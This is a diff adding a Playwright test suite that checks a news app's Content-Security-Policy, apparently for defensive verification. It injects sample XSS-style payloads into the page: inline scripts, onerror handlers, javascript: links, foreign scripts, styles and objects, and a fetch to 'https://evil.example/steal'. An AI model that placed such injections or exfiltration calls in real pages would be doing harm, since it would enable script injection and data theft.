@@ -1,0 +1,184 @@
+import type { Page } from "@playwright/test";
+import { expect, test } from "./fixtures.ts";
+
+/**
+ * Covers the shell page's Content-Security-Policy: what it refuses when something is injected
+ * into the live page, and that the app's own screens, images and frames need nothing it refuses.
+ */
+const FLAG = "__zelviInjected";
+const EVIL = "https://evil.example";
+
+/** Collects every refusal of the policy in the page, from its first script on. */
+async function recordRefusals(page: Page): Promise<() => Promise<string[]>> {
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    Object.defineProperty(window, "__refusals", { value: seen });
+    document.addEventListener("securitypolicyviolation", (event) => {
+      seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
+    });
+  });
+  return () => page.evaluate(() => [...(window as unknown as { __refusals: string[] }).__refusals]);
+}
+
+const listPage = (page: Page) => page.locator('.list-page[data-role~="current"]');
+
+test("the built page carries the policy before anything it governs", async ({ page }) => {
+  const html = await (await page.request.get("/")).text();
+  const meta = html.indexOf('http-equiv="Content-Security-Policy"');
+  expect(meta).toBeGreaterThan(0);
+  expect(meta).toBeLessThan(html.indexOf("<script"));
+  expect(meta).toBeLessThan(html.indexOf("<link"));
+  const policy = /content="([^"]*)"/.exec(html.slice(meta))?.[1] ?? "";
+  expect(policy.split("; ")).toEqual(
+    expect.arrayContaining([
+      "script-src 'self'",
+      "style-src 'self'",
+      "connect-src 'self'",
+      "frame-src http: https:",
+      "object-src 'none'",
+    ]),
+  );
+  expect(policy).not.toMatch(/unsafe-(inline|eval|hashes)/);
+});
+
+test.describe("the policy", () => {
+  const INJECTIONS: ReadonlyArray<
+    readonly [string, string, (names: readonly [string, string]) => void]
+  > = [
+    [
+      "an inline script",
+      "script-src-elem inline",
+      ([flag]) => {
+        const script = document.createElement("script");
+        script.textContent = `window.${flag} = 1`;
+        document.head.append(script);
+      },
+    ],
+    [
+      "an inline event handler",
+      "script-src-attr inline",
+      ([flag]) => {
+        const image = document.createElement("img");
+        image.setAttribute("onerror", `window.${flag} = 1`);
+        image.src = "/nothing.png";
+        document.body.append(image);
+      },
+    ],
+    [
+      "a javascript: address",
+      "script-src-elem inline",
+      ([flag]) => {
+        const link = document.createElement("a");
+        link.href = `javascript:window.${flag}=1`;
+        document.body.append(link);
+        link.click();
+      },
+    ],
+    [
+      "a script of another origin",
+      "script-src-elem https://evil.example/x.js",
+      ([, evil]) => {
+        const script = document.createElement("script");
+        script.src = `${evil}/x.js`;
+        document.head.append(script);
+      },
+    ],
+    [
+      "a style sheet of another origin",
+      "style-src-elem https://evil.example/x.css",
+      ([, evil]) => {
+        const sheet = document.createElement("link");
+        sheet.rel = "stylesheet";
+        sheet.href = `${evil}/x.css`;
+        document.head.append(sheet);
+      },
+    ],
+    [
+      "an inline style element",
+      "style-src-elem inline",
+      () => {
+        const style = document.createElement("style");
+        style.textContent = ".header { display: none }";
+        document.head.append(style);
+      },
+    ],
+    [
+      "a connection to another host",
+      "connect-src https://evil.example/steal",
+      ([, evil]) => {
+        void fetch(`${evil}/steal`).catch(() => {});
+      },
+    ],
+    [
+      "an object",
+      "object-src https://evil.example",
+      ([, evil]) => {
+        const object = document.createElement("object");
+        object.data = `${evil}/x.swf`;
+        document.body.append(object);
+      },
+    ],
+  ];
+
+  for (const [name, refusal, inject] of INJECTIONS) {
+    test(`refuses ${name} injected into the page`, async ({ page }) => {
+      const refusals = await recordRefusals(page);
+      // Answered at once, so that only the policy can stop what the page asks for.
+      await page.route(`${EVIL}/**`, (route) =>
+        route.fulfill({
+          contentType: route.request().url().endsWith(".css") ? "text/css" : "text/javascript",
+          body: `window.${FLAG} = 1; .header { display: none }`,
+        }),
+      );
+      await page.goto("/#/list/gundem");
+      await expect(listPage(page)).toBeVisible();
+      expect(await refusals()).toEqual([]);
+      await page.evaluate(inject, [FLAG, EVIL] as const);
+      await expect.poll(refusals).toContain(refusal);
+      expect(await page.evaluate((flag) => flag in window, FLAG)).toBe(false);
+      await expect(page.locator("header.header")).toBeVisible();
+    });
+  }
+
+  test("refuses nothing the app's own screens, images and frames need", async ({ page }) => {
+    const refusals = await recordRefusals(page);
+    await page.goto("/#/list/gundem");
+    await expect(listPage(page)).toBeVisible();
+    await page.keyboard.press("ArrowDown");
+    await expect(listPage(page)).toHaveAttribute("data-index", "1");
+    await page.keyboard.press("ArrowUp");
+    await expect(listPage(page)).toHaveAttribute("data-index", "0");
+    // A run of articles with their photos, body images, related blocks and video frames.
+    await listPage(page).locator(".list-entry-title").first().tap();
+    let frames = 0;
+    for (let step = 0; step < 8; step++) {
+      await expect(page.locator(".reader-body .end-of-story")).toBeVisible();
+      frames += await page.locator(".reader-body iframe").count();
+      await page.keyboard.press("ArrowRight");
+    }
+    expect(frames).toBeGreaterThan(0);
+    await page.getByRole("button", { name: "seçenekler" }).click();
+    await page.getByRole("button", { name: "yazıyı büyüt" }).click();
+    await expect(page.locator(".reader-title")).toHaveCSS("font-size", "22px");
+    await page.evaluate(() => {
+      location.hash = "/list/yazar";
+    });
+    await expect(listPage(page)).toBeVisible();
+    await listPage(page).locator(".list-entry-title").first().tap();
+    await expect(page.locator(".reader-body .end-of-story")).toBeVisible();
+    await page.getByRole("button", { name: "geri" }).click();
+    await expect(listPage(page)).toBeVisible();
+    await page.locator(".logo").tap();
+    await expect(page.locator(".side-menu")).toBeVisible();
+    await page.touchscreen.tap(60, 320);
+    await expect(page.locator(".header-title")).toHaveText("tüm haberler");
+    await expect(listPage(page)).toBeVisible();
+    // Images of the photos and bodies load: the policy lets http images through.
+    const broken = await page.evaluate(
+      () =>
+        [...document.images].filter((image) => image.complete && image.naturalWidth === 0).length,
+    );
+    expect(broken).toBe(0);
+    expect(await refusals()).toEqual([]);
+  });
+});
